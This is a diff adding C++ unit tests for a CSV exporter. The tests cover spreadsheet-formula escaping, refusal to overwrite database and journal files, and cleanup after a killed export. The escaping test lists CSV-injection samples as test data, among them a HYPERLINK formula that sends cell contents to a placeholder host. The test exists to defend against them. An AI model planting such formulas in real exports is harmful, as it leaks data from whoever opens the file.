@@ -6,7 +6,11 @@
 
 #include <gtest/gtest.h>
 
+#include <sys/wait.h>
+#include <unistd.h>
+
 #include <algorithm>
+#include <csignal>
 #include <fstream>
 #include <iterator>
 
@@ -167,6 +171,134 @@ TEST(CsvExport, CancelledOrFailedExportsLeaveNoFileAndKeepAnOldOne) {
     EXPECT_EQ(exportCsv(*database, out), 10000u);
     EXPECT_EQ(csv::parse(readFile(out).substr(3)).size(), 10001u);
     EXPECT_EQ(filesIn(strain.dir()), (std::vector<std::string>{"Strain.mdb", "out.csv"}));
+}
+
+// Texts a spreadsheet would run as a formula get a leading apostrophe; plain
+// numbers and every other text stay as they are. --exact writes them all as stored.
+TEST(CsvExport, FormulaTextsAreWrittenAsTextUnlessExact) {
+    struct Case {
+        const char* stored;
+        const char* safe; // the field as a spreadsheet reads it
+    };
+    const Case cases[] = {
+        {"=1+2", "'=1+2"},
+        {"=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")",
+         "'=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")"},
+        {"+A1", "'+A1"},
+        {"-2+3", "'-2+3"},
+        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
+        {"\tcmd", "'\tcmd"},
+        {"\r=1", "'\r=1"},
+        {"-", "'-"},
+        {"-5", "-5"},
+        {"+1.5e3", "+1.5e3"},
+        {"-0.25", "-0.25"},
+        {".5", ".5"},
+        {"a=b", "a=b"},
+        {" =1", " =1"},
+        {"12", "12"},
+    };
+    StrainFile strain;
+    {
+        RawConnection raw(strain.file());
+        for (const Case& c : cases)
+            raw.insert(c.stored);
+    }
+    const auto database = Database::open(strain.file());
+    for (const CsvTexts texts : {CsvTexts::SpreadsheetSafe, CsvTexts::Exact}) {
+        const std::filesystem::path out = strain.dir() / "out.csv";
+        ASSERT_EQ(exportCsv(*database, out, {}, texts), std::size(cases));
+        const std::vector<csv::Record> records = csv::parse(readFile(out).substr(3));
+        ASSERT_EQ(records.size(), std::size(cases) + 1);
+        for (std::size_t i = 0; i < std::size(cases); ++i)
+            EXPECT_EQ(records[i + 1][1].text,
+                      texts == CsvTexts::Exact ? cases[i].stored : cases[i].safe)
+                << "stored: " << cases[i].stored;
+    }
+}
+
+// An export never lands on a database: the open one under any name (a hard
+// or symbolic link to it), another SQLite or Access file, or a journal, WAL
+// or shared-memory file beside one. Nothing is written or left behind.
+TEST(CsvExport, NeverWritesOverADatabaseOrItsJournal) {
+    StrainFile strain(4);
+    const std::filesystem::path& dir = strain.dir();
+    std::filesystem::create_hard_link(strain.file(), dir / "linked.csv");
+    std::filesystem::create_symlink(strain.file(), dir / "symlink.csv");
+    StrainFile other(1);
+    const std::filesystem::path otherDb = dir / "other.mdb";
+    std::filesystem::copy_file(other.file(), otherDb);
+    const std::filesystem::path access = dir / "old.mdb";
+    {
+        std::ofstream jet(access, std::ios::binary);
+        jet << std::string("\0\1\0\0Standard Jet DB\0", 20) << std::string(2000, '\0');
+    }
+    const std::string before = readFile(strain.file());
+    const auto listing = filesIn(dir);
+    const auto database = Database::open(strain.file());
+    struct Case {
+        std::filesystem::path target;
+        const char* why;
+    };
+    for (const Case& c : {
+             Case{strain.file(), "is the database that is open"},
+             Case{dir / "linked.csv", "is the database that is open"},
+             Case{dir / "symlink.csv", "is the database that is open"},
+             Case{dir / "." / "Strain.mdb", "is the database that is open"},
+             Case{otherDb, "is a database"},
+             Case{access, "is a database"},
+             Case{dir / "Strain.mdb-journal", "belongs to the database"},
+             Case{dir / "Strain.mdb-wal", "belongs to the database"},
+             Case{dir / "Strain.mdb-shm", "belongs to the database"},
+             Case{dir / "other.mdb-journal", "belongs to the database"},
+         }) {
+        SCOPED_TRACE(c.target.string());
+        try {
+            exportCsv(*database, c.target);
+            ADD_FAILURE() << "exported";
+        } catch (const CsvExportError& error) {
+            EXPECT_NE(std::string(error.what()).find(c.why), std::string::npos) << error.what();
+            EXPECT_TRUE(std::string(error.what()).starts_with("The analyses were not exported: "))
+                << error.what();
+        }
+    }
+    EXPECT_EQ(readFile(strain.file()), before);
+    EXPECT_EQ(filesIn(dir), listing);
+    EXPECT_EQ(RawConnection(strain.file()).count(), 4);
+}
+
+// A kill part-way leaves nothing under any name, and a FILE.part of someone
+// else's is never touched, whether the export ends or is killed.
+TEST(CsvExport, AKilledExportLeavesNothingAndOthersPartFilesAlone) {
+    StrainFile strain(20000);
+    const std::filesystem::path out = strain.dir() / "notes.csv";
+    const std::filesystem::path part = strain.dir() / "notes.csv.part";
+    {
+        std::ofstream notes(part, std::ios::binary);
+        notes << "my own notes";
+    }
+    const pid_t child = fork();
+    ASSERT_GE(child, 0);
+    if (child == 0) {
+        const auto database = Database::open(strain.file());
+        exportCsv(*database, out, [](std::uint64_t done, std::uint64_t) {
+            if (done > 0)
+                std::raise(SIGKILL);
+            return true;
+        });
+        _exit(0);
+    }
+    int status = 0;
+    waitpid(child, &status, 0);
+    ASSERT_TRUE(WIFSIGNALED(status) && WTERMSIG(status) == SIGKILL) << "the export ended";
+    EXPECT_EQ(filesIn(strain.dir()), (std::vector<std::string>{"Strain.mdb", "notes.csv.part"}));
+    EXPECT_EQ(readFile(part), "my own notes");
+
+    const auto database = Database::open(strain.file());
+    EXPECT_EQ(exportCsv(*database, out), 20000u);
+    EXPECT_EQ(readFile(part), "my own notes");
+    EXPECT_EQ(filesIn(strain.dir()),
+              (std::vector<std::string>{"Strain.mdb", "notes.csv", "notes.csv.part"}));
 }
 
 } // namespace
